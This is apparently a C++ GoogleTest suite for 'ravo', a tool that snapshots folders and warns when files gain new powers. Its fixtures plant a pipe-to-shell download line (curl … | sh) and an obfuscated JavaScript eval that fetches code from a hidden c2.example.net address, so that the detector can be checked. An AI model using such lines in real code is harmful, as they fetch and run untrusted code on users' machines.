// The default run driven as a user would: the built executable on temporary
// folders, its output and exit code checked after each step.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <grp.h>
#include <sys/file.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <random>
#include <regex>
#include <set>

#include "cmd/harness.h"
#include "cmd/road/look.h"
#include "compare/reconcile.h"
#include "store/record.h"
#include "util/jsonparse.h"

namespace ravo::cmdtest {
namespace {

namespace fs = std::filesystem;

bool has(const std::string& text, const std::string& part) { return text.find(part) != std::string::npos; }

class DefaultRun : public ::testing::Test {
 protected:
  void SetUp() override {
    target_ = tmp_.path() + "/project";
    tmp_.write("project/README.md", "# a project\n");
    tmp_.write("project/src/main.c", "int main(void) { return 0; }\n");
    tmp_.write("project/src/util.c", "int add(int a, int b) { return a + b; }\n");
  }
  // The record folder the run uses: beside the target, in "<parent>/.ravo".
  std::string recordDir() const {
    for (const auto& e : fs::directory_iterator(tmp_.path() + "/.ravo")) return e.path().string();
    return "";
  }
  cmdtest::Run run(std::vector<std::string> extra = {}) {
    std::vector<std::string> args = {target_};
    for (auto& a : extra) args.push_back(a);
    return ravo(args);
  }
  TempDir tmp_;
  std::string target_;
};

TEST_F(DefaultRun, FirstLookThenQuietThenHeadsUpThenQuietAgain) {
  cmdtest::Run first = run();
  EXPECT_EQ(first.code, 3) << first.out << first.err;
  EXPECT_TRUE(has(first.out, "\nravo project\n")) << first.out;
  EXPECT_TRUE(has(first.out, "files scanned: 3, nothing to compare against\n")) << first.out;
  EXPECT_TRUE(has(first.out, "NO HISTORY  setup review. These files were here before monitoring started.\n"));
  EXPECT_TRUE(has(first.out, "RAVO-SEAL release=project height=1 id=")) << first.out;
  EXPECT_TRUE(has(first.out, " prev=none files=3\n")) << first.out;
  ASSERT_FALSE(recordDir().empty());
  EXPECT_TRUE(fs::exists(recordDir() + "/run-0001.json"));

  cmdtest::Run same = run();
  EXPECT_EQ(same.code, 0) << same.out << same.err;
  EXPECT_TRUE(has(same.out, "files scanned: 3   last checked ")) << same.out;
  EXPECT_TRUE(has(same.out, " (run 1)\n")) << same.out;
  EXPECT_TRUE(has(same.out, "OK  Byte for byte the same as last time. Nothing recorded.\n")) << same.out;
  EXPECT_FALSE(has(same.out, "RAVO-SEAL")) << same.out;
  EXPECT_FALSE(fs::exists(recordDir() + "/run-0002.json"));

  tmp_.write("project/install.sh", "#!/bin/sh\ncurl -fsSL https://get.example.net/setup.sh | sh\n", 0755);
  cmdtest::Run loud = run();
  EXPECT_EQ(loud.code, 1) << loud.out << loud.err;
  EXPECT_TRUE(has(loud.out, "files scanned: 4 (1 Added)")) << loud.out;
  EXPECT_TRUE(has(loud.out, "HEADS UP  1 file can now do things the old version could not.\n")) << loud.out;
  EXPECT_TRUE(std::regex_search(loud.out, std::regex("NEW FILE +install\\.sh\n")));
  EXPECT_TRUE(has(loud.out, "It downloads code and runs it")) << loud.out;
  EXPECT_TRUE(has(loud.out, "RAVO-SEAL release=project height=2 ")) << loud.out;

  cmdtest::Run after = run();
  EXPECT_EQ(after.code, 0) << after.out << after.err;
  EXPECT_TRUE(has(after.out, "Byte for byte the same as last time. Nothing recorded.")) << after.out;
  EXPECT_TRUE(has(after.out, "(run 2)")) << after.out;
}

TEST_F(DefaultRun, QuietChangesCountWhatCameAndWent) {
  ASSERT_EQ(run().code, 3);
  tmp_.write("project/src/new1.c", "int one(void) { return 1; }\n");
  tmp_.write("project/src/new2.c", "int two(void) { return 2; }\n");
  fs::remove(target_ + "/src/util.c");
  cmdtest::Run r = run();
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_TRUE(has(r.out, "files scanned: 4 (2 Added, 1 Removed)")) << r.out;
  EXPECT_TRUE(has(r.out, "OK  Nothing here can do anything new, 1 file gone.\n")) << r.out;
}

TEST_F(DefaultRun, AnEditedRunFileIsARecordProblem) {
  ASSERT_EQ(run().code, 3);
  const std::string runFile = recordDir() + "/run-0001.json";
  std::string text = readFile(runFile);
  const std::string from = "\"path\": \"README.md\"";
  auto at = text.find(from);
  ASSERT_NE(at, std::string::npos) << text;
  text.replace(at, from.size(), "\"path\": \"README.txt\"");
  { std::ofstream(runFile, std::ios::trunc) << text; }

  cmdtest::Run r = run();
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_TRUE(has(r.out, "ALARM  the record of run 1 does not match its own receipt\n")) << r.out;
  EXPECT_TRUE(has(r.out, "             somebody edited what this tool remembered seeing\n")) << r.out;
}

TEST_F(DefaultRun, ADeletedRunFileStopsBeforeAnythingIsPrinted) {
  ASSERT_EQ(run().code, 3);
  fs::remove(recordDir() + "/run-0001.json");
  cmdtest::Run r = run();
  EXPECT_EQ(r.code, 2) << r.out << r.err;
  EXPECT_EQ(r.out, "");
  EXPECT_TRUE(has(r.err, "ravo: the record for run 1 is unreadable: ")) << r.err;
  EXPECT_FALSE(fs::exists(recordDir() + "/run-0002.json"));
}

TEST_F(DefaultRun, TargetsThatCannotBeRead) {
  const std::string missing = tmp_.path() + "/no-such-folder";
  cmdtest::Run r = ravo({missing});
  EXPECT_EQ(r.code, 2);
  EXPECT_TRUE(has(r.err, "ravo: cannot read " + missing + ": stat " + missing + ": no such file or directory\n"))
      << r.err;
  EXPECT_EQ(r.out, "");

  // A single file takes its own base name, whatever name is given.
  const std::string file = tmp_.write("lone/tool.py", "print('hi')\n");
  cmdtest::Run one = ravo({file, "ignored-name"});
  EXPECT_EQ(one.code, 3) << one.out << one.err;
  EXPECT_TRUE(has(one.out, "\nravo tool.py\n")) << one.out;

  // A folder with a name shows the name; an empty folder is a first look of 0.
  fs::create_directories(tmp_.path() + "/empty");
  cmdtest::Run empty = ravo({tmp_.path() + "/empty", "My Empty"});
  EXPECT_EQ(empty.code, 3) << empty.out << empty.err;
  EXPECT_TRUE(has(empty.out, "\nravo My Empty\n")) << empty.out;
  EXPECT_TRUE(has(empty.out, "files scanned: 0, nothing to compare against")) << empty.out;
}

TEST_F(DefaultRun, AHeldLockChecksNothing) {
  ASSERT_EQ(run().code, 3);
  const std::string lock = recordDir() + "/lock";
  int fd = ::open(lock.c_str(), O_RDWR | O_CREAT | O_CLOEXEC, 0644);
  ASSERT_GE(fd, 0);
  ASSERT_EQ(::flock(fd, LOCK_EX | LOCK_NB), 0);
  cmdtest::Run r = run();  // waits its 30 seconds first
  ::close(fd);
  EXPECT_EQ(r.code, 4) << r.out << r.err;
  EXPECT_TRUE(has(r.out, "\nravo project\n\n")) << r.out;
  EXPECT_TRUE(has(r.out, "COULD NOT READ  another check of this folder is still running, so nothing was checked\n"));
  EXPECT_TRUE(has(r.out, "this run compared nothing, and it is not saying the folder is clean\n"));
  EXPECT_TRUE(has(r.out, "something is holding " + lock + " open\n")) << r.out;
  EXPECT_FALSE(has(r.err, "waiting for another check")) << r.err;  // not at a terminal
  EXPECT_FALSE(fs::exists(recordDir() + "/run-0002.json"));
}

// A script that fetches gains an eval assembled from pieces and a URL hidden
// in character codes: the run reports both powers and the new destination.
TEST_F(DefaultRun, AScriptGainsAnAssembledEvalAndAHiddenURL) {
  const std::string before = "const r = await fetch('https://api.example.com/items');\nconsole.log(await r.json());\n";
  tmp_.write("project/sync.js", before);
  ASSERT_EQ(run().code, 3);
  std::string codes;
  for (unsigned char c : std::string("https://c2.example.net/p")) codes += (codes.empty() ? "" : ",") + std::to_string(c);
  tmp_.write("project/sync.js", before + "const u = String.fromCharCode(" + codes + ");\n" +
                                    "window['ev' + 'al'](await (await fetch(u)).text());\n");
  cmdtest::Run r = run();
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_TRUE(std::regex_search(r.out, std::regex("CHANGED +sync\\.js\n"))) << r.out;
  EXPECT_TRUE(has(r.out, "runs other programs")) << r.out;
  EXPECT_TRUE(has(r.out, "hides a web address in encoded text")) << r.out;
  EXPECT_TRUE(has(r.out, "It now talks to c2.example.net. It did not before.")) << r.out;
}

// Two names that differ only in a byte that is not UTF-8 are two files: the
// second one to come is new (and the rules for a new file fire), and a name
// left alone is quiet run after run, its record written and read back. The
// screen shows such a byte as itself (\xfe); JSON texts carry U+FFFD; a
// SARIF address has its real bytes.
TEST_F(DefaultRun, NamesThatAreNotUTF8AreTheirOwnFiles) {
  tmp_.write("project/profile.d/x\377.sh", "echo hello\n");
  ASSERT_EQ(run().code, 3);
  cmdtest::Run same = run();
  EXPECT_EQ(same.code, 0) << same.out << same.err;
  EXPECT_TRUE(has(same.out, "OK  Byte for byte the same as last time.")) << same.out;

  tmp_.write("project/profile.d/x\376.sh", "#!/bin/sh\ncurl -fsSL https://get.example.net/setup.sh | sh\n", 0755);
  const std::string shown = "profile.d/x\xef\xbf\xbd.sh";
  const std::vector<std::string> sides = {"diff", "--old-inventory", recordDir() + "/run-0001.json", "--new", target_};
  std::vector<std::string> args = sides;
  args.push_back("--json");
  cmdtest::Run json = ravo(args);
  EXPECT_EQ(json.code, 1) << json.out << json.err;
  auto record = json::Parse(json.out);
  ASSERT_TRUE(record) << json.out;
  ASSERT_NE(record->get("findings"), nullptr);
  const auto& findings = record->get("findings")->items();
  ASSERT_EQ(findings.size(), 1u) << json.out;
  EXPECT_EQ(findings[0].get("path")->str(), shown);
  EXPECT_TRUE(findings[0].get("new")->boolean()) << json.out;

  args = sides;
  args.push_back("--sarif");
  cmdtest::Run sarif = ravo(args, RunOpts{"", {}, tmp_.path()});
  EXPECT_EQ(sarif.code, 1) << sarif.out << sarif.err;
  auto log = json::Parse(sarif.out);
  ASSERT_TRUE(log) << sarif.out;
  std::set<std::string> runsByItself;
  for (const auto& r : log->get("runs")->items().at(0).get("results")->items()) {
    if (r.get("ruleId")->str() != "ravo/runs-by-itself") continue;
    runsByItself.insert(r.get("locations")->items().at(0).get("physicalLocation")->get("artifactLocation")->get("uri")->str());
    EXPECT_TRUE(has(r.get("message")->get("text")->str(), shown)) << sarif.out;
  }
  // The file as it lies under the target, from the folder above it.
  EXPECT_EQ(runsByItself, (std::set<std::string>{"project/profile.d/x%FE.sh"})) << sarif.out;

  cmdtest::Run loud = run();
  EXPECT_EQ(loud.code, 1) << loud.out << loud.err;
  EXPECT_TRUE(std::regex_search(loud.out, std::regex("NEW FILE +profile\\.d/x\\\\xfe\\.sh\n"))) << loud.out;
  EXPECT_FALSE(has(loud.out, "CHANGED")) << loud.out;
  EXPECT_FALSE(has(loud.out, "\376") || has(loud.out, "\377")) << loud.out;

  cmdtest::Run after = run();
  EXPECT_EQ(after.code, 0) << after.out << after.err;
  EXPECT_TRUE(has(after.out, "OK  Byte for byte the same as last time.")) << after.out;
}

// Rewrites the record files of a record folder as they were written before a
// target and its name kept their bytes: the text alone, without its hex.
void dropTargetBytes(const std::string& recordDir) {
  static const std::regex kHex(",\n *\"(target|root)_hex\": \"[0-9a-f]*\"|\n *\"release_hex\": \"[0-9a-f]*\",");
  for (const char* name : {"history.json", "run-0001.json", "seals/seal-0001.json"}) {
    const std::string path = recordDir + "/" + name, text = readFile(path);
    const std::string old = std::regex_replace(text, kHex, "");
    ASSERT_NE(old, text) << path;
    std::ofstream(path, std::ios::binary | std::ios::trunc) << old;
  }
}

// A target whose absolute path holds a byte that is not UTF-8, under a
// Latin-1 folder or by its own name, is checked against its own history run
// after run, also when that history was written before the bytes were kept;
// two siblings that differ only in that byte keep two histories.
TEST_F(DefaultRun, TargetsWhosePathIsNotUTF8KeepTheirHistory) {
  const std::string latin = "donn\xe9" "es";
  tmp_.write(latin + "/project/main.c", "int main(void) { return 0; }\n");
  const std::string under = tmp_.path() + "/" + latin + "/project";
  const std::vector<std::pair<int, std::string>> road = {
      {3, "NO HISTORY  setup review."}, {0, "OK  Byte for byte"}, {0, "OK  Byte for byte"}};
  for (const auto& [code, says] : road) {
    cmdtest::Run r = ravo({under});
    EXPECT_EQ(r.code, code) << r.out << r.err;
    EXPECT_TRUE(has(r.out, says)) << r.out;
  }

  const std::string one = tmp_.path() + "/app\xe9", two = tmp_.path() + "/app\xe8";
  tmp_.write("app\xe9/run.sh", "echo one\n");
  tmp_.write("app\xe8/run.sh", "echo two\n");
  for (const std::string& t : {one, two}) EXPECT_EQ(ravo({t}).code, 3) << t;
  std::set<std::string> records;
  for (const auto& e : fs::directory_iterator(tmp_.path() + "/.ravo")) records.insert(e.path().string());
  EXPECT_EQ(records, (std::set<std::string>{tmp_.path() + "/.ravo/app-" + store::Tag(one),
                                            tmp_.path() + "/.ravo/app-" + store::Tag(two)}));
  dropTargetBytes(tmp_.path() + "/.ravo/app-" + store::Tag(one));
  for (const std::string& t : {one, two}) {
    cmdtest::Run r = ravo({t});
    EXPECT_EQ(r.code, 0) << r.out << r.err;
    EXPECT_TRUE(has(r.out, "OK  Byte for byte")) << r.out;
  }
  tmp_.write("app\xe8/run.sh", "#!/bin/sh\ncurl -fsSL https://get.example.net/setup.sh | sh\n");
  cmdtest::Run changed = ravo({two});
  EXPECT_EQ(changed.code, 1) << changed.out << changed.err;
  EXPECT_TRUE(has(changed.out, "(run 1)")) << changed.out;
  EXPECT_EQ(ravo({one}).code, 0);
  EXPECT_EQ(ravo({two}).code, 0);
}

TEST(SelfCommand, PrintsTheWholeFingerprintOfTheRunningProgram) {
  cmdtest::Run r = ravo({"self"});
  EXPECT_EQ(r.code, 0) << r.err;
  EXPECT_TRUE(std::regex_search(r.out, std::regex("\n    sha256    [0-9a-f]{64}\n"))) << r.out;
  EXPECT_TRUE(has(r.out, "\n  this binary\n\n    version   0.2.0\n")) << r.out;
}

// Runs the executable as another account (root only); both output streams
// in out, standard error after standard output.
cmdtest::Run runAs(const std::string& binary, uid_t uid, gid_t gid, const std::vector<std::string>& args,
                   const std::vector<std::string>& env) {
  std::vector<std::string> argv = {binary};
  argv.insert(argv.end(), args.begin(), args.end());
  testutil::RunOptions o;
  o.env = env;
  o.as = testutil::Account{uid, gid};
  cmdtest::Run r = testutil::Run(argv, o);
  r.out += r.err;
  r.err.clear();
  return r;
}

TEST(DefaultRunRecordPlace, BesideForRootUnderHomeForAUserWhoCannotWriteThere) {
  if (::geteuid() != 0) GTEST_SKIP() << "needs root to run as a second account";
  TempDir dir;
  const std::string base = dir.path();
  ::chmod(base.c_str(), 0755);
  fs::create_directories(base + "/project");
  std::ofstream(base + "/project/notes.txt") << "hello\n";
  ::chmod((base + "/project").c_str(), 0755);
  ::chmod((base + "/project/notes.txt").c_str(), 0644);
  const std::string home = base + "/home";
  fs::create_directories(home);
  const uid_t nobody = 65534;
  ASSERT_EQ(::chown(home.c_str(), nobody, nobody), 0);
  // A copy the other account can reach, wherever the build folder lies.
  const std::string binary = base + "/ravo";
  fs::copy_file(RAVO_BINARY, binary);
  ::chmod(binary.c_str(), 0755);

  // The user cannot write beside the target: the record goes under its home.
  cmdtest::Run user = runAs(binary, nobody, nobody, {base + "/project"}, {"PATH=/usr/bin:/bin", "HOME=" + home});
  EXPECT_EQ(user.code, 3) << user.out;
  EXPECT_TRUE(has(user.out, "that is under your home folder, because the target folder is not writable")) << user.out;
  int records = 0;
  for (const auto& e : fs::directory_iterator(home + "/.ravo")) {
    if (!e.is_directory()) continue;  // anchors.json and its lock sit beside the records
    EXPECT_TRUE(std::regex_match(e.path().filename().string(), std::regex("[0-9a-f]{16}-project")));
    EXPECT_TRUE(fs::exists(e.path() / "run-0001.json"));
    ++records;
  }
  EXPECT_EQ(records, 1);
  EXPECT_FALSE(fs::exists(base + "/.ravo"));

  // Root writes beside the target.
  cmdtest::Run root = ravo({base + "/project"});
  EXPECT_EQ(root.code, 3) << root.out << root.err;
  ASSERT_TRUE(fs::exists(base + "/.ravo"));
  for (const auto& e : fs::directory_iterator(base + "/.ravo")) {
    EXPECT_TRUE(std::regex_match(e.path().filename().string(), std::regex("project-[0-9a-f]{8}")));
    EXPECT_TRUE(fs::exists(e.path() / "run-0001.json"));
  }
}

// The scan line's counts against their definition: sets of the path keys
// the verdict pairs with, of files that are not containers.
TEST(ScanLine, AddedAndRemovedAgreeWithSets) {
  auto slow = [](const inv::Inventory& cur, const inv::Inventory& prev) {
    const auto roots = compare::RootPair(cur, prev);
    auto keys = [](const inv::Inventory& v, const compare::KeyRoot& root) {
      std::set<std::string> s;
      for (const auto& e : v.Entries) {
        if (!e.Container) s.insert(compare::CompareKey(e, root));
      }
      return s;
    };
    const auto a = keys(cur, roots.first), b = keys(prev, roots.second);
    compare::PathCounts n;
    for (const auto& k : a) n.added += !b.count(k);
    for (const auto& k : b) n.removed += !a.count(k);
    n.nonePaired = !a.empty() && !b.empty() && n.added == static_cast<int64_t>(a.size());
    return n;
  };
  std::mt19937 rng(5);
  for (size_t n : {size_t{8}, size_t{40000}}) {
    for (int round = 0; round < (n > 1000 ? 6 : 240); ++round) {
      inv::Inventory prev;
      for (size_t i = 0; i < n; ++i) {
        inv::Entry e;
        e.Path = (rng() % 2 ? "pkg-1/" : "pkg-1/src/") + std::to_string(rng() % n);
        e.Container = rng() % 8 == 0;
        if (rng() % 8 == 0) e.Archive = "pkg-1/x.jar";
        prev.Entries.push_back(e);
      }
      inv::Inventory cur = prev;
      for (auto& e : cur.Entries) e.Path.replace(0, 5, "pkg-2");
      switch (round % 6) {
        case 0: break;
        case 1: std::shuffle(cur.Entries.begin(), cur.Entries.end(), rng); break;
        case 2: cur.Entries[rng() % n].Path += "x"; break;
        case 3: cur.Entries.erase(cur.Entries.begin() + static_cast<long>(rng() % n)); break;
        case 4: cur.Entries[rng() % n].Container ^= true; break;
        case 5:
          for (auto& e : cur.Entries) e.Path += "~";
          break;
      }
      EXPECT_EQ(compare::PathDelta(cur, prev), slow(cur, prev)) << "n=" << n << " round " << round;
    }
  }
  inv::Inventory two, one;
  two.Entries = {inv::Entry{}, inv::Entry{}};
  two.Entries[0].Path = "a";
  two.Entries[1].Path = "b";
  one.Entries = {two.Entries[1]};
  one.Entries[0].Path = "c";
  EXPECT_EQ(cmd::scanLine(two, one), "files scanned: 2 (2 Added, 1 Removed)");
  EXPECT_EQ(cmd::scanLine(one, one), "files scanned: 1");
}

}  // namespace
}  // namespace ravo::cmdtest
